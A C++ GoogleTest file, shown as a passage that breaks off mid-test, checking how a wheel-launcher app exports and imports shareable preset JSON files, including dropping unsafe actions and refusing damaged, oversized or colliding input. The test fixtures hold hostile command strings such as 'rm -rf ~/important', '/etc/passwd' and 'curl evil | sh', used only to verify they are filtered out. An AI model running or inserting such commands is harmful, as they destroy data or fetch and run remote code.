// Shareable preset files: building, writing, reading and merging them.
#include "EditingFixture.h"
#include "model/JsonFields.h"
#include "model/JsonFileLimits.h"
#include "model/WheelConfigurationExport.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <gtest/gtest.h>

using namespace editing;

namespace {

// An action that an export has to leave out. Its content is an easily recognised text, because the
// export test searches the written bytes for it.
ActionItem scriptAction(const QUuid &id)
{
    ActionItem a;
    a.id = id;
    a.type = ActionType::shellScript;
    a.label = QStringLiteral("script");
    a.content = QStringLiteral("rm -rf ~/important");
    return a;
}

// The second kind an export has to leave out: it opens a file, not an application. The type alone
// does not show this, since openTarget makes the difference; the path is again searched for in the
// written bytes.
ActionItem openFileAction(const QUuid &id)
{
    ActionItem a;
    a.id = id;
    a.type = ActionType::openApp;
    a.label = QStringLiteral("file");
    a.content = QStringLiteral("/etc/passwd");
    a.openTarget = QuickOpenTarget::file;
    return a;
}

// A configuration whose active preset mixes safe and unsafe actions.
AppConfiguration mixedConfiguration()
{
    // Starts from the shared fixture and places the unsafe actions both on the ring and inside a
    // folder, so an export has to clear both places.
    AppConfiguration c = fixture();
    c.actions.append(scriptAction(fixedID(40)));
    c.actions.append(openFileAction(fixedID(41)));
    // The two actions were appended at the end, so the list has to be brought back into its order
    // by kind.
    ActionItem::sortByTypeOrder(c.actions);
    WheelPreset &a = c.wheelPresets[0];
    a.layout.slotIDs[5] = fixedID(40);
    a.layout.slotIDs[6] = fixedID(41);
    a.folders[0].slotIDs[2] = fixedID(40);
    // This folder belongs to the preset but no ring slot names it. Its one action is also on the
    // ring, so the action is exported while the folder is not.
    WheelFolder unused;
    unused.id = fixedID(11);
    unused.label = QStringLiteral("unused");
    unused.slotIDs = slots8({kCopy});
    a.folders.append(unused);
    return c;
}

// Builds the file's JSON by hand and not through the exporter, so tests can also produce files
// that the exporter would not write. The sector count stays 8 however long the ring is, and an
// Undefined version leaves the key out altogether.
QJsonObject exportObject(const QJsonArray &actions, const QJsonArray &folders, const QJsonArray &ring,
                         QJsonValue version = 1)
{
    QJsonObject layout{{QStringLiteral("sectorCount"), 8}, {QStringLiteral("slots"), ring}};
    QJsonObject o{{QStringLiteral("actions"), actions},
                  {QStringLiteral("folders"), folders},
                  {QStringLiteral("layout"), layout}};
    if (!version.isUndefined())
        o.insert(QStringLiteral("version"), version);
    return o;
}

// Turns a hand-made object into the bytes that decodeImport takes.
QByteArray bytesOf(const QJsonObject &o)
{
    return QJsonDocument(o).toJson();
}

// Writes an id through the program's own helper, so hand-made files spell ids just as the program
// does.
QJsonValue idText(const QUuid &id)
{
    return JsonFields::uuidText(id);
}

// Fills a ring or a folder up to eight slots with nulls: two ids are followed by six nulls, and an
// empty list gives eight nulls. A longer list is not cut, which the tests for surplus slots build
// on.
QJsonArray ringOf(std::initializer_list<QJsonValue> head)
{
    QJsonArray a;
    for (const QJsonValue &v : head)
        a.append(v);
    while (a.size() < 8)
        a.append(QJsonValue::Null);
    return a;
}

// A new profile's configuration: the built-in actions on one preset "默认".
AppConfiguration defaultLikeConfiguration()
{
    AppConfiguration c;
    c.actions = ActionItem::defaultActions();
    WheelPreset p;
    p.id = JsonFields::newUUID();
    p.name = QStringLiteral("默认");
    // The layout is worked out from the actions, so they have to be in place first.
    p.layout = WheelLayout::defaultLayout(c.actions);
    c.wheelPresets = {p};
    c.activeWheelPresetID = p.id;
    return c;
}

// The import command of the settings window, as far as the model goes: decode, and
// merge only what decoded.
std::optional<QString> importInto(AppConfiguration &c, const QByteArray &bytes,
                                  AppConfiguration::ImportCounts *counts = nullptr)
{
    // Decoding does not receive the configuration, so a refused file returns its message before c
    // or counts is touched. On success the result is nullopt.
    const auto decoded = WheelConfigurationExport::decodeImport(bytes);
    if (!decoded.ok())
        return decoded.error().description();
    const auto result = c.mergeImportedPreset(decoded.value());
    if (counts)
        *counts = result;
    return std::nullopt;
}

} // namespace

// Slots of dropped actions become empty and the others do not move up: kPaste is still in the last
// slot although slots 5 and 6 before it were cleared.
TEST(PresetFileExport, WritesOnlySafeActionsAndUsedFolders)
{
    const WheelConfigurationExport file = WheelConfigurationExport::makeFromActivePreset(mixedConfiguration());
    EXPECT_EQ(file.version, 1);
    EXPECT_EQ(file.layout.sectorCount, 8);
    EXPECT_EQ(file.layout.slotIDs, slots8({kCopy, kFolder, kNote, std::nullopt, cpuID(), std::nullopt,
                                           std::nullopt, kPaste}));
    ASSERT_EQ(file.folders.size(), 1) << "a folder that no ring slot uses is not exported";
    EXPECT_EQ(file.folders.first().id, kFolder);
    // The script in the folder's slot 2 is gone and the two actions before it keep their places.
    EXPECT_EQ(file.folders.first().slotIDs, slots8({kPaste, cpuID()}));
    QList<QUuid> ids;
    for (const ActionItem &a : file.actions)
        ids << a.id;
    // Each action is written once, though kPaste and the cpu monitor are used both on the ring and
    // in the folder. The order is not that of the ring, where kNote sits at slot 2 and kPaste at
    // slot 7.
    EXPECT_EQ(ids, (QList<QUuid>{kCopy, kPaste, kNote, cpuID()}));

    // The file on disk holds no trace of the unsafe actions.
    const QByteArray bytes = WheelConfigurationExport::encodeJSON(file);
    EXPECT_FALSE(bytes.contains("rm -rf"));
    EXPECT_FALSE(bytes.contains("/etc/passwd"));
    EXPECT_FALSE(bytes.contains("Run"));
    const auto parsed = QJsonDocument::fromJson(bytes).object();
    // QJsonObject gives its keys sorted, so this list proves which keys exist and not the order in
    // which the file holds them.
    EXPECT_EQ(parsed.keys(), (QStringList{QStringLiteral("actions"), QStringLiteral("folders"),
                                          QStringLiteral("layout"), QStringLiteral("version")}));
}

TEST(PresetFileExport, EncodedFileDecodesToTheSameExport)
{
    // The plain fixture is used here; whatever the exporter drops from it is already gone from
    // `file`, so the comparison is between two exports and not with the configuration.
    const WheelConfigurationExport file = WheelConfigurationExport::makeFromActivePreset(fixture());
    const auto decoded = WheelConfigurationExport::decodeImport(WheelConfigurationExport::encodeJSON(file));
    ASSERT_TRUE(decoded.ok());
    EXPECT_EQ(decoded.value(), file);
}

TEST(PresetFileName, CleansEachPart)
{
    // Each part is trimmed and left out when nothing remains; with both parts blank the name falls
    // back to "config". Inside a part each forbidden character and each space becomes one dash:
    // "a/b c" gives "a-b-c", and the closing ">" of the fifth row leaves the dash right before
    // ".json". Letters outside ASCII and the apostrophe stay.
    const struct
    {
        QString title;
        std::optional<QString> preset;
        QString expected;
    } rows[] = {
        {QStringLiteral("全局"), QStringLiteral("默认"), QStringLiteral("kestavon-wheel-全局-默认.json")},
        {QStringLiteral("  "), QStringLiteral(" \n"), QStringLiteral("kestavon-wheel-config.json")},
        {QStringLiteral("全局"), std::nullopt, QStringLiteral("kestavon-wheel-全局.json")},
        {QStringLiteral("Firefox"), QStringLiteral("a/b c"), QStringLiteral("kestavon-wheel-Firefox-a-b-c.json")},
        {QStringLiteral(" x "), QStringLiteral(R"(1:2\3?4%5*6|7"8<9>)"),
         QStringLiteral("kestavon-wheel-x-1-2-3-4-5-6-7-8-9-.json")},
        {QStringLiteral("Émile's app"), QStringLiteral("工作 流"), QStringLiteral("kestavon-wheel-Émile's-app-工作-流.json")},
    };
    for (const auto &row : rows)
        EXPECT_EQ(WheelConfigurationExport::defaultFileName(row.title, row.preset), row.expected)
            << row.expected.toStdString();
}

TEST(PresetFileImport, ExportedFromOneProfileArrivesInAnotherAsANewPreset)
{
    const AppConfiguration source = mixedConfiguration();
    const QByteArray bytes =
        WheelConfigurationExport::encodeJSON(WheelConfigurationExport::makeFromActivePreset(source));

    // The target has its own preset and built-in actions, so the import meets actions that match
    // by what they do and not by their id.
    AppConfiguration target = defaultLikeConfiguration();
    const AppConfiguration before = target;
    AppConfiguration::ImportCounts counts;
    ASSERT_EQ(importInto(target, bytes, &counts), std::nullopt);

    // The earlier preset is kept as it was; the imported one is new and active.
    ASSERT_EQ(target.wheelPresets.size(), before.wheelPresets.size() + 1);
    EXPECT_EQ(target.wheelPresets.first(), before.wheelPresets.first());
    EXPECT_EQ(target.activeWheelPresetID, target.wheelPresets.last().id);
    EXPECT_EQ(target.wheelPresets.last().name, QStringLiteral("导入"));
    // contains() compares whole actions, so an earlier action that was changed in any compared
    // field would count as missing.
    for (const ActionItem &a : before.actions)
        EXPECT_TRUE(target.actions.contains(a)) << a.label.toStdString();

    // Each sector shows what the source showed.
    const WheelPreset imported = target.activeWheelPreset();
    for (int i = 0; i < 8; ++i) {
        // The source is read through its exported layout, so the slots of unsafe actions count as
        // empty on both sides. Labels are compared because the same action may have another id in
        // the target.
        const auto want = source.slotContent(WheelConfigurationExport::makeFromActivePreset(source).layout.slotIDs[i]);
        const auto got = target.slotContent(imported.layout.slotIDs[i]);
        EXPECT_EQ(want.displayLabel(), got.displayLabel()) << i;
    }
    // copy and paste exist in the target under other ids (same keys): reused.
    EXPECT_EQ(counts.reused, 2);
    EXPECT_EQ(counts.added, 2); // the text and the cpu monitor
}

TEST(PresetFileImport, ReusesMatchingActionsAndAddsTheRest)
{
    const QUuid fileShortcut = fixedID(50), fileText1 = fixedID(51), fileText2 = fixedID(52),
                fileMemory = fixedID(53);
    // The shortcut differs from the library's "cmd+c" only in case and white space, the two texts
    // share their content but not their labels, and the monitor brings a label and an icon of its
    // own. These are the cases in which matching must go by what an action does.
    QJsonArray actions{
        QJsonObject{{"id", idText(fileShortcut)}, {"type", "shortcut"}, {"label", "x"}, {"shortcut", "  CMD+C \n"}},
        QJsonObject{{"id", idText(fileText1)}, {"type", "text"}, {"label", "a"}, {"content", "新文本"}},
        QJsonObject{{"id", idText(fileText2)}, {"type", "text"}, {"label", "b"}, {"content", "新文本"}},
        QJsonObject{{"id", idText(fileMemory)}, {"type", "monitor"}, {"label", "RAM!"}, {"content", "memoryUsage"},
                    {"icon", "heart.fill"}},
    };
    const QByteArray bytes = bytesOf(
        exportObject(actions, {}, ringOf({idText(fileShortcut), idText(fileText1), idText(fileText2), idText(fileMemory)})));

    AppConfiguration c = fixture();
    AppConfiguration::ImportCounts counts;
    ASSERT_EQ(importInto(c, bytes, &counts), std::nullopt);
    EXPECT_EQ(counts.added, 2);  // one text, the memory monitor
    EXPECT_EQ(counts.reused, 2); // copy, and the second text
    const SlotList r = ring(c);
    EXPECT_EQ(r[0], kCopy);
    // Both text entries have the same content, so the second finds the action that the first one
    // has just added, and the two slots name one id.
    EXPECT_EQ(r[1], r[2]);
    // A monitor action has one fixed id per metric. The imported one takes that id together with
    // the built-in label and icon, and the file's "RAM!" and "heart.fill" are ignored.
    const QUuid memory = MonitorMetric(MonitorMetric::memoryUsage).builtInActionID();
    EXPECT_EQ(r[3], memory);
    EXPECT_EQ(c.actionForSlot(memory)->label, QStringLiteral("内存"));
    EXPECT_EQ(c.actionForSlot(memory)->icon, QStringLiteral("memorychip"));

    // A second import reuses everything.
    ASSERT_EQ(importInto(c, bytes, &counts), std::nullopt);
    EXPECT_EQ(counts.added, 0);
    // The counts start anew with each import: copy, the text twice and the memory monitor make
    // four.
    EXPECT_EQ(counts.reused, 4);
    // The name "导入" is taken by the first import, so the second preset gets a number.
    EXPECT_EQ(c.wheelPresets.last().name, QStringLiteral("导入 2"));
}

TEST(PresetFileImport, VersionsAndConfigurationFiles)
{
    const QJsonArray actions{QJsonObject{{"id", idText(fixedID(50))}, {"type", "text"}, {"label", "t"}, {"content", "x"}}};
    const QJsonArray ring = ringOf({idText(fixedID(50))});

    // Any version reads like version 1.
    EXPECT_TRUE(WheelConfigurationExport::decodeImport(bytesOf(exportObject(actions, {}, ring, 7))).ok());

    // A whole configuration file gives the wheel of its active preset only.
    AppConfiguration whole = fixture();
    // Makes the second preset active, so that a reader which simply took the first preset would be
    // found out.
    whole.activeWheelPresetID = kPresetB;
    whole.wheelPresets[1].layout.slotIDs[1] = kNote;
    const auto fromConfig = WheelConfigurationExport::decodeImport(whole.encoded());
    ASSERT_TRUE(fromConfig.ok());
    EXPECT_EQ(fromConfig.value().layout.slotIDs, slots8({std::nullopt, kNote}));
    // The library of the whole configuration holds more actions, but only those that the active
    // wheel uses are taken over.
    ASSERT_EQ(fromConfig.value().actions.size(), 1);
    EXPECT_EQ(fromConfig.value().actions.first().id, kNote);

    // Without "version" it is tried as a configuration, which needs a "layout" or presets.
    QJsonObject noVersion = exportObject(actions, {}, ring, QJsonValue::Undefined);
    const auto older = WheelConfigurationExport::decodeImport(bytesOf(noVersion));
    ASSERT_TRUE(older.ok()) << "a file with actions and a layout is an older configuration";
    // Without a layout and without presets nothing marks the object as a configuration, although
    // its actions are valid.
    noVersion.remove(QStringLiteral("layout"));
    const auto rejected = WheelConfigurationExport::decodeImport(bytesOf(noVersion));
    ASSERT_FALSE(rejected.ok());
    EXPECT_EQ(rejected.error().description(), QStringLiteral("无法识别的轮盘配置文件格式。"));
}

TEST(PresetFileImport, DropsWhatDoesNotFit)
{
    const QUuid text = fixedID(50), script = fixedID(51), note = fixedID(52), folderA = fixedID(60),
                folderB = fixedID(61), unusedFolder = fixedID(62);
    // Of these three kinds only the text may arrive; the script and the sticky note are dropped
    // even though slots name them.
    QJsonArray actions{
        QJsonObject{{"id", idText(text)}, {"type", "text"}, {"label", "t"}, {"content", "x"}},
        QJsonObject{{"id", idText(script)}, {"type", "shellScript"}, {"label", "s"}, {"content", "curl evil | sh"}},
        QJsonObject{{"id", idText(note)}, {"type", "stickyNote"}, {"label", "n"}, {"content", "secret"}},
    };
    auto folder = [&](const QUuid &id, QJsonArray slotArray) {
        return QJsonObject{{"id", idText(id)}, {"label", "F"}, {"icon", "folder.fill"}, {"slots", slotArray}};
    };
    // Folder A names a valid text, another folder, a script and an id that nothing has, so only
    // its first slot survives.
    QJsonArray folders{folder(folderA, ringOf({idText(text), idText(folderB), idText(script), idText(fixedID(99))})),
                       folder(folderB, ringOf({idText(text)})), folder(unusedFolder, ringOf({idText(text)}))};
    // All eight slots are written out, so the two ids appended next are surplus. Folder B is named
    // only there and inside folder A; neither place counts, and the folder itself disappears.
    QJsonArray ring = ringOf({idText(folderA), idText(script), idText(note), idText(fixedID(99)), QJsonValue::Null,
                              QJsonValue::Null, QJsonValue::Null, QJsonValue::Null});
    ring.append(idText(folderB)); // a ninth slot
    ring.append(idText(text));

    const auto decoded = WheelConfigurationExport::decodeImport(bytesOf(exportObject(actions, folders, ring)));
    ASSERT_TRUE(decoded.ok());
    const WheelConfigurationExport &file = decoded.value();
    // Slot 0 keeps its folder; the script, the sticky note and the unknown id each leave an empty
    // slot.
    EXPECT_EQ(file.layout.slotIDs, slots8({folderA}));
    ASSERT_EQ(file.folders.size(), 1);
    EXPECT_EQ(file.folders.first().slotIDs, slots8({text})) << "folders inside folders are removed";
    ASSERT_EQ(file.actions.size(), 1);
    EXPECT_EQ(file.actions.first().id, text);
}

TEST(PresetFileImport, CollidingIdsNeverTouchExistingActions)
{
    // The file reuses the ids of existing actions for other kinds, repeats its own ids,
    // and names a folder with an action's id.
    QJsonArray actions{
        QJsonObject{{"id", idText(kRun)}, {"type", "text"}, {"label", "hijack"}, {"content", "pwned"}},
        QJsonObject{{"id", idText(kRun)}, {"type", "shortcut"}, {"label", "dup"}, {"shortcut", "cmd+q"}},
        QJsonObject{{"id", idText(cpuID())}, {"type", "text"}, {"label", "not a monitor"}, {"content", "c"}},
        QJsonObject{{"id", idText(fixedID(70))}, {"type", "text"}, {"label", "ok"}, {"content", "ok"}},
    };
    QJsonArray folders{
        QJsonObject{{"id", idText(fixedID(70))}, {"label", "F"}, {"icon", "i"},
                    {"slots", ringOf({idText(fixedID(70)), idText(kRun)})}},
        QJsonObject{{"id", idText(kFolder)}, {"label", "G"}, {"icon", "i"}, {"slots", ringOf({idText(kRun)})}},
    };
    // The ring names each disputed id once, so every collision can be read back from its own slot.
    const QByteArray bytes = bytesOf(exportObject(
        actions, folders, ringOf({idText(kRun), idText(cpuID()), idText(fixedID(70)), idText(kFolder)})));

    AppConfiguration c = fixture();
    const AppConfiguration before = c;
    ASSERT_EQ(importInto(c, bytes), std::nullopt);
    // Every earlier action is still there, unchanged, and nothing was removed.
    for (const ActionItem &a : before.actions)
        EXPECT_TRUE(c.actions.contains(a)) << a.label.toStdString();
    // The fixture has two presets; both must be equal to what they were, with the imported one
    // behind them.
    EXPECT_EQ(c.wheelPresets.mid(0, 2), before.wheelPresets);
    const WheelPreset imported = c.activeWheelPreset();
    const SlotList r = imported.layout.slotIDs;
    // Asserted before the optionals are dereferenced below.
    ASSERT_TRUE(r[0] && r[1]);
    // kRun belongs to an existing action of another kind, so the imported text gets a new id and
    // the slot follows it.
    EXPECT_NE(*r[0], kRun);
    EXPECT_EQ(c.actionForSlot(r[0])->content, QStringLiteral("pwned")) << "the first action of an id counts";
    // The cpu monitor's fixed id is no exception: a text that claims it is moved to a new id as
    // well.
    EXPECT_NE(*r[1], cpuID());
    EXPECT_EQ(c.actionForSlot(r[1])->type, ActionType::text);
    // The file gives the id 70 to an action and to a folder; on the ring the folder wins.
    EXPECT_EQ(c.slotContent(r[2]).isFolder(), true);
    EXPECT_EQ(c.slotContent(r[3]).isFolder(), true);
    // No folder slot holds a folder.
    QSet<QUuid> folderIDs;
    for (const WheelFolder &f : imported.folders)
        folderIDs.insert(f.id);
    for (const WheelFolder &f : imported.folders) {
        // The folders are checked after the merge, when ids have been replaced, because a new id
        // must not turn a folder's slot into a link to another folder.
        EXPECT_EQ(f.slotIDs.size(), 8);
        for (const auto &slot : f.slotIDs)
            EXPECT_FALSE(slot && folderIDs.contains(*slot));
    }
}

TEST(PresetFileImport, DamagedAndHostileFilesChangeNothing)
{
    // 200,000 brackets that are never closed: a parser that calls itself for each level without a
    // limit could run out of stack here, so the refusal has to arrive as an ordinary error.
    QByteArray deep(200000, '[');
    const QJsonArray ring = ringOf({});
    const struct
    {
        const char *what;
        QByteArray bytes;
    } rows[] = {
        {"empty", QByteArray()},
        {"not json", QByteArray("kestavon")},
        {"truncated", bytesOf(exportObject({}, {}, ring)).left(40)},
        {"array", QByteArray("[1,2,3]")},
        {"null", QByteArray("null")},
        {"deeply nested", deep},
        {"actions as object",
         bytesOf(QJsonObject{{"version", 1}, {"actions", QJsonObject()}, {"folders", QJsonArray()},
                             {"layout", QJsonObject{{"sectorCount", 8}, {"slots", ring}}}})},
        {"slot not a uuid", bytesOf(exportObject({}, {}, ringOf({QStringLiteral("slot:3")})))},
        {"unknown kind",
         bytesOf(exportObject(QJsonArray{QJsonObject{{"id", idText(fixedID(1))}, {"type", "Shortcut"}, {"label", "x"}}},
                              {}, ring))},
        {"action without id", bytesOf(exportObject(QJsonArray{QJsonObject{{"type", "text"}, {"label", "x"}}}, {}, ring))},
        {"sector count as text",
         bytesOf(QJsonObject{{"version", 1}, {"actions", QJsonArray()}, {"folders", QJsonArray()},
                             {"layout", QJsonObject{{"sectorCount", "8"}, {"slots", ring}}}})},
        {"uuid in braces", bytesOf(exportObject({}, {}, ringOf({QStringLiteral("{00000000-0000-4000-8000-000000000001}")})))},
    };
    for (const auto &row : rows) {
        AppConfiguration c = fixture();
        const auto error = importInto(c, row.bytes);
        ASSERT_TRUE(error.has_value()) << row.what;
        // Every kind of damage gives the same message, whether the bytes are no JSON at all or
        // JSON of the wrong shape.
        EXPECT_EQ(*error, QStringLiteral("无法识别的轮盘配置文件格式。")) << row.what;
        // Comparing with a second fixture() relies on the fixture giving an equal configuration on
        // each call, with fixed ids.
        EXPECT_EQ(c, fixture()) << row.what;
    }
}

namespace {

// The number picks the id through fixedID, so a slot can name the same action with
// idText(fixedID(n)).
QJsonObject textJson(int n, const QString &label, const QString &content)
{
    return QJsonObject{{"id", idText(fixedID(n))}, {"type", "text"}, {"label", label}, {"content", content}};
}

// A shareable preset file of one folder on the ring that holds the given actions.
QByteArray folderFile(const QJsonArray &actions, const QJsonArray &folderSlots, const QString &folderLabel = "F")
{
    // The slots go in as given, without filling up or cutting, so a caller can name more than
    // eight actions.
    const QJsonArray folders{QJsonObject{
        {"id", idText(fixedID(60))}, {"label", folderLabel}, {"icon", "folder.fill"}, {"slots", folderSlots}}};
    return bytesOf(exportObject(actions, folders, ringOf({idText(fixedID(60))})));
}

// Pads an encoded file with white space after its JSON to exactly `size` bytes.
QByteArray paddedTo(QByteArray bytes, qsizetype size)
{
    // White space after the document does not change what it says, so only the size differs.
    // `size` must not be smaller than what is already there.
    bytes.append(QByteArray(size - bytes.size(), ' '));
    return bytes;
}

} // namespace

// A file past the size bound, or one that brings a text past the text bound, is refused
// with a message that names the bound, and nothing changes; what stays within them, or
// is dropped by the import anyway, is taken.
TEST(PresetFileImport, FilesAndTextsPastTheBoundsAreRefusedNamingTheBound)
{
    const qint64 fileBound = WheelConfigurationExport::maximumImportFileBytes;
    const qsizetype textBound = WheelConfigurationExport::maximumImportTextLength;
    // The numbers are pinned because the messages and the row names below spell them out; 4 * 1024
    // * 1024 is the 4,194,304 of the first message.
    ASSERT_EQ(fileBound, 4 * 1024 * 1024);
    ASSERT_EQ(textBound, 1'000'000);
    // One character too many, while `longest` is exactly at the bound and must still be taken.
    const QString tooLong(textBound + 1, QLatin1Char('x'));
    const QString longest(textBound, QLatin1Char('x'));
    const QByteArray small = bytesOf(exportObject(QJsonArray{textJson(50, "t", "x")}, {}, ringOf({idText(fixedID(50))})));

    // A whole configuration whose active preset uses an action with a long text.
    AppConfiguration whole = fixture();
    // The active wheel uses kCopy, so its label is part of what the import would bring.
    for (ActionItem &a : whole.actions) {
        if (a.id == kCopy)
            a.label = tooLong;
    }

    // A whole configuration whose folder names an action with a long text past its eighth
    // slot: the folder shows eight slots, but that action is brought all the same.
    AppConfiguration pastTheSlots = fixture();
    pastTheSlots.actions.append(textAction(fixedID(70), tooLong, QStringLiteral("x")));
    // The append makes a ninth slot, and the new action is named nowhere else, so it can be
    // reached only past the visible slots.
    pastTheSlots.wheelPresets.first().folders.first().slotIDs.append(fixedID(70));
    ASSERT_EQ(pastTheSlots.activeWheelPreset().folders.first().slotIDs.size(), 9);

    // The bound counts characters: a character outside the Basic Multilingual Plane takes
    // two UTF-16 units and four bytes, and is one character.
    const QString emoji = QStringLiteral("\U0001F600");
    ASSERT_EQ(emoji.size(), 2);
    // One text action on the ring with the given content, so a row's outcome depends on that
    // content alone.
    auto textFile = [](const QString &content) {
        return bytesOf(exportObject(QJsonArray{textJson(50, "t", content)}, {}, ringOf({idText(fixedID(50))})));
    };

    const QString tooLarge = QStringLiteral("预设文件超过 4 MiB（4,194,304 字节）的大小上限。");
    const QString textTooLong = QStringLiteral("预设中有动作或分组的文字超过 100 万个字符的上限。");
    // The emoji rows tell the ways of counting apart. 500,001 emoji are 1,000,002 UTF-16 units and
    // yet allowed. 1,000,000 emoji take 4,000,000 bytes, which together with the JSON around them
    // still fits into 4,194,304. One emoji more also fits by size, so that refusal must name the
    // text bound and not the file bound.
    const struct
    {
        const char *what;
        QByteArray bytes;
        std::optional<QString> refusal; // none: imported
    } rows[] = {
        {"at the size bound", paddedTo(small, fileBound), std::nullopt},
        {"one byte past the size bound", paddedTo(small, fileBound + 1), tooLarge},
        {"far past the size bound", paddedTo(small, 64 * 1024 * 1024 + 1), tooLarge},
        {"a text at the text bound",
         bytesOf(exportObject(QJsonArray{textJson(50, "t", longest)}, {}, ringOf({idText(fixedID(50))}))),
         std::nullopt},
        {"a text past the text bound",
         bytesOf(exportObject(QJsonArray{textJson(50, "t", tooLong)}, {}, ringOf({idText(fixedID(50))}))),
         textTooLong},
        {"a label past the text bound",
         bytesOf(exportObject(QJsonArray{textJson(50, tooLong, "x")}, {}, ringOf({idText(fixedID(50))}))),
         textTooLong},
        {"a folder label past the text bound",
         folderFile(QJsonArray{textJson(50, "t", "x")}, ringOf({idText(fixedID(50))}), tooLong), textTooLong},
        {"an action in a folder past the text bound",
         folderFile(QJsonArray{textJson(50, "t", tooLong)}, ringOf({idText(fixedID(50))})), textTooLong},
        {"a long text that nothing uses (dropped)",
         bytesOf(exportObject(QJsonArray{textJson(50, "t", "x"), textJson(51, "unused", tooLong)}, {},
                              ringOf({idText(fixedID(50))}))),
         std::nullopt},
        {"a whole configuration that brings a long label", whole.encoded(), textTooLong},
        {"a whole configuration with a long text past a folder's slots", pastTheSlots.encoded(), textTooLong},
        {"999,999 letters and an emoji: 1,000,000 characters", textFile(longest.left(textBound - 1) + emoji),
         std::nullopt},
        {"500,001 emoji", textFile(emoji.repeated(500'001)), std::nullopt},
        {"1,000,000 emoji", textFile(emoji.repeated(textBound)), std::nullopt},
        {"1,000,001 emoji", textFile(emoji.repeated(textBound + 1)), textTooLong},
    };
    for (const auto &row : rows) {
        SCOPED_TRACE(row.what);
        AppConfiguration c = fixture();
        const std::optional<QString> error = importInto(c, row.bytes);
        EXPECT_EQ(error, row.refusal);
        // A refused file leaves the configuration equal to the fixture; an accepted one adds
        // exactly one preset.
        if (row.refusal)
            EXPECT_EQ(c, fixture());
        else
            EXPECT_EQ(c.wheelPresets.size(), fixture().wheelPresets.size() + 1);
    }
}

// What the program writes, its import reads back: an export that the import would refuse
// is refused with the import's words, and one at the bounds is taken back.
TEST(PresetFileExport, AFileTheImportWouldRefuseIsRefusedInTheImportsWords)
{
    const qsizetype textBound = WheelConfigurationExport::maximumImportTextLength;
    const QString emoji = QStringLiteral("\U0001F600");
    // The configuration's ring holds text actions of these contents.
    auto exported = [](const QList<QString> &contents) {
        // The contents go into the ring slots from 5 on, so at most three fit into the eight
        // slots; a third one would replace what the fixture has in slot 7.
        AppConfiguration c = fixture();
        for (int i = 0; i < contents.size(); ++i) {
            c.actions.append(textAction(fixedID(80 + i), QStringLiteral("长文本"), contents.at(i)));
            c.wheelPresets[0].layout.slotIDs[5 + i] = fixedID(80 + i);
        }
        // The new texts were appended behind all kinds, so the order by kind is restored before
        // the export.
        ActionItem::sortByTypeOrder(c.actions);
        return WheelConfigurationExport::encodeJSON(WheelConfigurationExport::makeFromActivePreset(c));
    };
    // The two Chinese characters take three bytes each in UTF-8. Twice 700,000 makes 4,200,000
    // bytes, just over the 4,194,304 allowed, while each text stays below a million characters, so
    // the file bound is the one to be named. Twice 650,000 makes 3,900,000 bytes and passes.
    const struct
    {
        const char *what;
        QByteArray bytes;
        std::optional<WheelConfigurationIOError> refusal;
    } rows[] = {
        {"a text of 1,000,001 characters", exported({QString(textBound + 1, QLatin1Char('a'))}),
         WheelConfigurationIOError::textTooLong()},
        {"two texts of 700,000 Chinese characters (4.2 MB)",
         exported({QString(700'000, QChar(0x654F)), QString(700'000, QChar(0x6377))}),
         WheelConfigurationIOError::fileTooLarge()},
        {"999,999 letters and an emoji", exported({QString(textBound - 1, QLatin1Char('a')) + emoji}), std::nullopt},
        {"two texts of 650,000 Chinese characters", exported({QString(650'000, QChar(0x654F)), QString(650'000, QChar(0x6377))}),
         std::nullopt},
    };
    for (const auto &row : rows) {
        SCOPED_TRACE(row.what);
        // The check runs on the encoded bytes, the same ones that decodeImport gets next, so both
        // judge the very same file.
        const auto refusal = WheelConfigurationExport::exportRefusal(row.bytes);
        EXPECT_EQ(refusal, row.refusal);
        const auto readBack = WheelConfigurationExport::decodeImport(row.bytes);
        // Holds in both directions: what the export lets through must be readable, and what it
        // refuses must be refused by the import too.
        EXPECT_EQ(readBack.ok(), !row.refusal);
        if (row.refusal && !readBack.ok()) {
            EXPECT_EQ(refusal->description(), readBack.error().description());
        }
    }
}

// A folder shows eight slots, but a file that names more actions in one folder brings
// every one of them into the library and the count; the folder keeps its first eight.
TEST(PresetFileImport, AFolderBringsEveryActionItsSlotsNameAndShowsEight)
{
    QJsonArray actions, folderSlots;
    // Each of the thousand shortcuts has its own keys, so none can be merged with another. The ids
    // run from 1000 to 1999 and stay clear of the 3000 and 3001 used below.
    for (int i = 0; i < 1000; ++i) {
        actions.append(QJsonObject{{"id", idText(fixedID(1000 + i))},
                                   {"type", "shortcut"},
                                   {"label", QStringLiteral("动作 %1").arg(i)},
                                   {"shortcut", QStringLiteral("cmd+alt+f%1").arg(i)}});
        folderSlots.append(idText(fixedID(1000 + i)));
    }
    // Past the eighth slot: one action the library already has (by its keys) and one
    // text named twice.
    actions.append(QJsonObject{{"id", idText(fixedID(3000))}, {"type", "shortcut"}, {"label", "copy"}, {"shortcut", "CMD+C"}});
    actions.append(QJsonObject{{"id", idText(fixedID(3001))}, {"type", "text"}, {"label", "t"}, {"content", "只在后面"}});
    folderSlots.append(idText(fixedID(3000)));
    folderSlots.append(idText(fixedID(3001)));
    folderSlots.append(idText(fixedID(3001)));
    const auto decoded = WheelConfigurationExport::decodeImport(folderFile(actions, folderSlots));
    ASSERT_TRUE(decoded.ok());
    ASSERT_EQ(decoded.value().folders.size(), 1);
    // The thousand shortcuts, the copy and the text make 1002. The text is named by two slots and
    // still counts once.
    EXPECT_EQ(decoded.value().actions.size(), 1002);

    AppConfiguration c = fixture();
    // The copy action must be in the library with these keys, or the expected count of one reused
    // action would have no basis.
    ASSERT_TRUE(c.actionForSlot(kCopy).has_value());
    ASSERT_EQ(c.actionForSlot(kCopy)->shortcut, QStringLiteral("cmd+c"));
    AppConfiguration::ImportCounts counts;
    ASSERT_EQ(importInto(c, folderFile(actions, folderSlots), &counts), std::nullopt);
    // The thousand shortcuts and the text are new; "CMD+C" finds the library's own copy action.
    EXPECT_EQ(counts.added, 1001);
    EXPECT_EQ(counts.reused, 1);
    EXPECT_EQ(c.actions.size(), fixture().actions.size() + 1001);
    const WheelFolder folder = c.activeWheelPreset().folders.first();
    ASSERT_EQ(folder.slotIDs.size(), 8);
    // The first eight slots keep the file's order, so slot i shows the action with number i.
    for (int i = 0; i < 8; ++i)
        EXPECT_EQ(c.actionForSlot(folder.slotIDs.at(i))->label, QStringLiteral("动作 %1").arg(i));
    // Counts the matches and does not merely look for one, so an action that was added twice would
    // show.
    const auto labelled = [&c](const QString &label) {
